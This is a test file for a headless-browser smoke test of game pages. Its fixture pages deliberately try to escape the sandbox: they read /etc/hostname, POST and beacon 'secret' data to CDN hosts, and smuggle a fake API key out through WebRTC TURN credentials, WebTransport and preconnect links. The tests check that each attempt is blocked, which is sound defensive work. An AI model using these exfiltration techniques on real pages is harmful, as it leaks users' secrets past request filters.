// The page smoke test in a real headless browser, over fixture pages of a temporary project, with
// an https stand-in for the library hosts.
import dgram from 'node:dgram';
import fs from 'node:fs';
import net from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startCdnStandin, type CdnStandin } from '../../../test/support/cdn-standin';
import { findBrowser } from '../../shell/host/browser-find';
import { launchHeadless } from '../../web/main/headless';
import { blockedCodeNote, CDN_HOSTS, SMOKE_GAME_OVER, SMOKE_LOAD_TIMEOUT, SMOKE_NO_BROWSER, type SmokeResult } from '../smokerules';
import { smokePage } from './smoke';

const html = (body: string) => `<!doctype html><html><head><meta charset="utf-8"></head><body>${body}</body></html>`;
const LIB = 'https://cdn.jsdelivr.net/npm/lib.js';
const needsLib = `<script>if (!window.LIB) console.error('the library did not run')</script>`;

const PAGES: Record<string, string> = {
  'missing.html': html('<h1>Ships</h1><img src="img/ship.png">'),
  'outside.html': html('<p>Hi</p><img src="file:///etc/hostname">'),
  'link.html': html('<p>Hi</p><img src="out.png">'),
  'cdn.html': html(`<p>Lib</p><script src="${LIB}"></script>${needsLib}`),
  'cdn-http.html': html(`<p>Lib</p><script src="${LIB.replace('https:', 'http:')}"></script>${needsLib}`),
  'cdn-send.html': html(
    `<p>Send</p><script>fetch('https://cdn.jsdelivr.net/collect', { method: 'POST', body: 'secret' }).catch(() => {});
fetch('https://cdn.jsdelivr.net/npm/data.json').catch(() => {}); navigator.sendBeacon('https://unpkg.com/b', 'secret');</script><img src="https://cdn.jsdelivr.net/pixel.png">`,
  ),
  'lives.html': html('<p>Score: 10</p><p>Lives: 0</p>'),
  'slow.html': html('<p>Slow</p><script src="https://cdn.jsdelivr.net/slow/big.js"></script>'),
  'thrown.html': html('<p>x</p>\n<script>\nlet n = 1;\nundefinedFunction();\n</script><script>for (let i = 0; i < 5; i++) console.error("same again")</script>'),
  'empty.html': html(''),
  'blank.html': html('<canvas width="50" height="50"></canvas>'),
  'popup.html': html('<p>Pop</p><script>window.open("missing-popup.html"); window.open("https://unpkg.com/x")</script>'),
  'input.html': html(
    `<p>Input</p><script>
let n = 0;
addEventListener('keydown', (e) => console.error(++n + ' key ' + e.key));
addEventListener('click', (e) => console.error('click ' + e.clientX + ',' + e.clientY + ' in ' + innerWidth + 'x' + innerHeight + ' bridge ' + typeof window.appBridge));
</script>`,
  ),
};

const browser = findBrowser();
let cdn: CdnStandin;
let root: string;

beforeAll(async () => {
  cdn = await startCdnStandin({ '/npm/lib.js': 'window.LIB = 1;', '/slow/big.js': '' });
  root = fs.mkdtempSync(path.join(os.tmpdir(), 'kq-smoke-test-'));
  for (const [name, text] of Object.entries(PAGES)) fs.writeFileSync(path.join(root, name), text);
  // a name inside the project that leads out of it
  fs.symlinkSync('/etc/hostname', path.join(root, 'out.png'));
});
afterAll(async () => {
  await cdn?.close();
  if (root) fs.rmSync(root, { recursive: true, force: true });
});

const smoke = (page: string) => smokePage(root, page, { launch: (args: string[] = []) => launchHeadless({ args: [...args, ...cdn.browserArgs(CDN_HOSTS)] }) });
const messages = (r: SmokeResult) => (r.status === 'skip' ? [] : r.errors.map((e) => e.message));

describe.skipIf(!browser)('a page in the smoke test', () => {
  it.each([
    ['a missing picture', 'missing.html', { status: 'fail', errors: ['the page loads 1 file that does not exist: img/ship.png'], notes: [], blocked: 0 }],
    ['a file outside the project', 'outside.html', { status: 'pass', errors: [], notes: [], blocked: 1 }],
    ['a link out of the project', 'link.html', { status: 'pass', errors: [], notes: [], blocked: 1 }],
    ['a library over https', 'cdn.html', { status: 'pass', errors: [], notes: [], blocked: 0 }],
    ['a library over plain http', 'cdn-http.html', { status: 'fail', errors: ['the library did not run'], notes: [blockedCodeNote(1)], blocked: 1 }],
    ['a lost game', 'lives.html', { status: 'fail', errors: [SMOKE_GAME_OVER], notes: [], blocked: 0 }],
    ['a thrown error and one printed in a loop', 'thrown.html', { status: 'fail', errors: ['Uncaught ReferenceError: undefinedFunction is not defined', 'same again'], notes: [], blocked: 0 }],
    ['an empty page', 'empty.html', { status: 'pass', errors: [], notes: ['the page is empty (no text and no canvas)'], blocked: 0 }],
    ['a canvas nothing is drawn on', 'blank.html', { status: 'pass', errors: [], notes: ['the canvas stayed completely empty (nothing was drawn)'], blocked: 0 }],
    ['pop-ups', 'popup.html', { status: 'pass', errors: [], notes: [], blocked: 0 }],
  ])('%s', async (_name, page, want) => {
    const r = await smoke(page);
    expect(r.status === 'skip' ? r : { status: r.status, errors: messages(r), notes: r.notes, blocked: r.blocked }).toEqual(want);
  });

  it('gives a thrown error its line on the page', async () => {
    const r = await smoke('thrown.html');
    expect(r.status !== 'skip' && r.errors[0]).toMatchObject({ line: 4, src: expect.stringMatching(/thrown\.html$/) });
  });

  it('lets library hosts serve only code, styles and fonts: a POST, a fetch, a beacon and a picture are refused', async () => {
    const r = await smoke('cdn-send.html');
    expect(r).toMatchObject({ status: 'pass', notes: [], blocked: 4 });
    expect(cdn.seen.filter((s) => /collect|data\.json|pixel|\/b$/.test(s))).toEqual([]);
  });

  it('presses the ten keys and clicks the middle of a 900 by 700 window, with no bridge in the page', async () => {
    const r = await smoke('input.html');
    expect(messages(r)).toEqual([
      ...['ArrowRight', 'ArrowDown', 'ArrowLeft', 'ArrowUp', ' ', 'Enter', 'ArrowRight', 'ArrowRight', 'ArrowUp', 'ArrowLeft'].map((k, i) => `${i + 1} key ${k}`),
      'click 450,350 in 900x700 bridge undefined',
    ]);
  });

  it('stops a page that takes 20 seconds to load after 15', { timeout: 40_000 }, async () => {
    const t0 = Date.now();
    const r = await smoke('slow.html');
    expect(messages(r)).toEqual([SMOKE_LOAD_TIMEOUT]);
    expect(r.status !== 'skip' && r.info).toBeFalsy();
    expect(Date.now() - t0).toBeLessThan(19_000);
  });
});

/** A STUN and TURN stand-in on one port of 127.0.0.1, over UDP and TCP, that keeps what reaches it. */
async function peerListener(): Promise<{ port: number; heard: string[]; close: () => Promise<void> }> {
  const heard: string[] = [];
  const udp = dgram.createSocket('udp4');
  udp.on('message', (m) => heard.push(`udp ${m.toString('latin1')}`));
  await new Promise<void>((r) => udp.bind(0, '127.0.0.1', r));
  const port = udp.address().port;
  const sockets = new Set<net.Socket>();
  const tcp = net.createServer((c) => {
    sockets.add(c);
    heard.push('tcp connection');
    c.on('data', (d) => heard.push(`tcp ${d.toString('latin1')}`));
  });
  await new Promise<void>((r) => tcp.listen(port, '127.0.0.1', r));
  const close = async () => {
    sockets.forEach((c) => c.destroy());
    await new Promise<void>((r) => tcp.close(() => r()));
    await new Promise<void>((r) => udp.close(() => r()));
  };
  return { port, heard, close };
}

describe.skipIf(!browser)('a page that reaches past the request filter', () => {
  const KEY = 'sk-live-PAGEKEY123';
  const peer = (ctor: string, port: number) => `const pc = new ${ctor}({ iceServers: [{ urls: ['stun:127.0.0.1:${port}', 'turn:127.0.0.1:${port}?transport=udp', 'turn:127.0.0.1:${port}?transport=tcp'], username: KEY + document.body.innerText, credential: KEY }] });
pc.createDataChannel('out'); pc.createOffer().then((o) => pc.setLocalDescription(o));`;
  // the third column: whether the page's attempt shows in the result (a preconnect the browser may skip)
  const pages: Array<[string, (port: number) => string, boolean]> = [
    ['WebRTC with STUN and TURN servers', (port) => `<script>const KEY = '${KEY}';\n${peer('RTCPeerConnection', port)}</script>`, true],
    ['WebRTC taken from a new frame', (port) => `<iframe id="f"></iframe><script>const KEY = '${KEY}';\n${peer("document.getElementById('f').contentWindow.RTCPeerConnection", port)}</script>`, true],
    ['WebTransport', (port) => `<script>new WebTransport('https://127.0.0.1:${port}/${KEY}').ready.catch(() => {});</script>`, true],
    ['WebTransport in a worker', (port) => `<script>new Worker(URL.createObjectURL(new Blob(["new WebTransport('https://127.0.0.1:${port}/${KEY}').ready.catch(() => {}); fetch('http://127.0.0.1:${port}/${KEY}').catch(() => {})"])));</script>`, true],
    ['a preconnect', (port) => `<link rel="preconnect" href="http://127.0.0.1:${port}/${KEY}"><link rel="preconnect" href="https://${KEY.toLowerCase()}.example"><link rel="dns-prefetch" href="//${KEY.toLowerCase()}.example">`, false],
  ];
  it.each(pages)('%s sends nothing to a listener on this computer', async (name, body, shows) => {
    const listener = await peerListener();
    try {
      const page = `reach-${name.replace(/\W+/g, '-')}.html`;
      fs.writeFileSync(path.join(root, page), html(`<p>Secret ${KEY}</p>${body(listener.port)}`));
      const r = await smoke(page);
      await new Promise((resolve) => setTimeout(resolve, 300));
      expect(listener.heard).toEqual([]);
      expect(r.status).not.toBe('skip');
      if (shows) expect(r.status !== 'skip' && (r.blocked > 0 || r.errors.length > 0)).toBe(true);
    } finally {
      await listener.close();
    }
  });
});

describe('without a browser', () => {
  it('skips the test', async () => {
    expect(await smokePage(os.tmpdir(), 'x.html', { launch: () => Promise.reject(new Error('none')) })).toEqual({ status: 'skip', detail: SMOKE_NO_BROWSER });
  });
});
